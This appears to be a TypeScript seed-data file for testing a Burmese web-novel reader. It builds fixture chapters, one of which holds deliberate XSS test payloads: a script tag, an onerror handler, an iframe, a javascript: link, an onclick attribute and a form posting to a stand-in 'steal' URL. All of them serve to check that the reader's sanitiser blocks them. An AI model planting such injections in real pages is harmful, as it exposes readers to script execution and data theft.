// The chapters the reader journeys read: a group the seeded owner owns, whose chapter HTML has
// what real chapters bring (paragraphs, breaks, capitalised tags, &nbsp;, "။", Burmese-digit
// names, a picture, an empty chapter, broken markup) and what must never run (a script, an
// onerror handler, a frame, a form, a javascript: link). Image addresses start with ORIGIN,
// which the route replaces with the server's own address.
import type { SeedChapter, SeedGroup } from './types';

/** The group the seeded owner (owner@ornel.test) owns from the start. */
export const READER_GROUP_ID = 12;

export const ORIGIN_MARK = '__ORIGIN__';

const SENTENCES = [
  'မိုးသည် တစ်ညလုံး ရွာသွန်းနေခဲ့သည်။',
  'ရွာဦးကျောင်းမှ ခေါင်းလောင်းသံသည် တောင်ကြားတစ်လျှောက် ပဲ့တင်ထပ်နေ၏။',
  'သူမသည် ပြတင်းပေါက်နားတွင် ထိုင်ရင်း ဝေးလံသော မြစ်ကမ်းကို ငေးကြည့်နေသည်။',
  'အဘိုးအိုက စာအုပ်ဟောင်းတစ်အုပ်ကို ဖြည်းဖြည်းချင်း လှန်လှောကာ ပုံပြင်တစ်ပုဒ်ကို စတင်ပြောပြလေသည်။',
  'လမ်းမပေါ်တွင် ဈေးသည်များ၏ အော်ဟစ်သံများ ပြည့်နှက်နေ၏။',
  'ကောင်းကင်ယံတွင် ကြယ်ကလေးများ တဖျတ်ဖျတ် လင်းလက်နေကြသည်။',
  'ထိုနေ့မှစ၍ သူတို့နှစ်ဦး၏ ခရီးသည် အမှန်တကယ် စတင်ခဲ့လေတော့သည်။',
  'သစ်ပင်အောက်တွင် ကလေးငယ်များ ဆော့ကစားနေကြပြီး လေညင်းက ညင်သာစွာ တိုက်ခတ်နေ၏။',
];

/** `count` paragraphs of Burmese prose, each a few sentences ending in "။". */
function paragraphs(count: number, seed: number): string[] {
  const out: string[] = [];
  for (let p = 0; p < count; p++) {
    const parts: string[] = [];
    for (let s = 0; s < 3; s++) parts.push(SENTENCES[(seed + p * 3 + s) % SENTENCES.length]);
    out.push(parts.join(' '));
  }
  return out;
}

const wrapP = (list: string[]) => list.map((t) => `<p>${t}</p>`).join('\n');

function bodies(): { chapter: string; title: string; html: string | undefined }[] {
  return [
    {
      chapter: '၁',
      title: 'မိုးရွာသောည',
      // Paragraphs with attributes and spacing, a line break, a no-break space and an escape.
      html:
        `<p class="first">ပထမအခန်း&nbsp;စတင်ခြင်း။</p>  <p style="text-align:left">${paragraphs(1, 0)[0]}<br>ဒုတိယစာကြောင်း။<br/>တတိယစာကြောင်း။</p>\n` +
        wrapP(paragraphs(30, 1)) +
        '<p>&lt;b&gt; သည် စာသားသာ ဖြစ်သည်။</p>',
    },
    {
      chapter: '၂',
      title: 'ပုံပါသော အခန်း',
      // Capitalised tags and a picture from the store itself.
      html:
        `<P>${paragraphs(1, 2)[0]}</P><P>စာပိုဒ်နှစ်။</P><BR>` +
        `<p><img src="${ORIGIN_MARK}/static/covers/12.svg" alt="ပုံ" width="200" height="300"></p>\n` +
        wrapP(paragraphs(24, 3)),
    },
    {
      chapter: '၃',
      title: 'အန္တရာယ်',
      html:
        '<p>ဤအခန်းတွင် မကောင်းသော ကုဒ်များ ပါဝင်သည်။</p>' +
        '<script>window.__readerPwned = "script";</script>' +
        '<img src="nowhere.png" onerror="window.__readerPwned = \'onerror\'">' +
        '<iframe src="https://example.com/frame"></iframe>' +
        '<form action="https://example.com/steal"><input name="q" value="x"><button>Send</button></form>' +
        '<p><a href="javascript:window.__readerPwned=\'link\'">လင့်ခ်</a> ကို နှိပ်ပါ။</p>' +
        `<p onclick="window.__readerPwned='click'">${paragraphs(1, 4)[0]}</p>` +
        wrapP(paragraphs(20, 5)),
    },
    {
      chapter: '၄',
      title: 'ပျက်နေသော စာ',
      // Unclosed tags and stray brackets.
      html: `<p>၅ < ၆ ဖြစ်သည်။<p><b>မပိတ်ထားသော စာသား ${paragraphs(1, 6)[0]}<div>တစ်ဝက် > တစ်ဝက်။\n${wrapP(paragraphs(10, 7))}`,
    },
    { chapter: '၅', title: 'အလွတ်', html: undefined },
    { chapter: '6', title: 'နောက်ဆုံးအခန်း', html: wrapP(paragraphs(12, 0)) },
  ];
}

/** The reader group's chapters, oldest first; only the first is an open preview. */
export function readerGroupChapters(group: SeedGroup): SeedChapter[] {
  const start = Date.parse(group.createdAt);
  return bodies().map((b, k) => {
    const n = k + 1;
    const chapter: SeedChapter = {
      id: group.id * 100 + n,
      chapter: b.chapter,
      title: b.title,
      volume: '1',
      type: n === 1 ? 0 : 1,
      novelContent: b.html ?? '',
      createdAt: new Date(start + n * 3_600_000).toISOString(),
    };
    if (b.html === undefined) delete (chapter as Partial<SeedChapter>).novelContent;
    return chapter;
  });
}

/** A chapter's JSON with the image addresses pointing at this server. */
export function withOrigin<T extends Record<string, unknown>>(chapter: T, origin: string): T {
  const html = chapter['novelContent'];
  return typeof html === 'string'
    ? { ...chapter, novelContent: html.split(ORIGIN_MARK).join(origin) }
    : chapter;
}
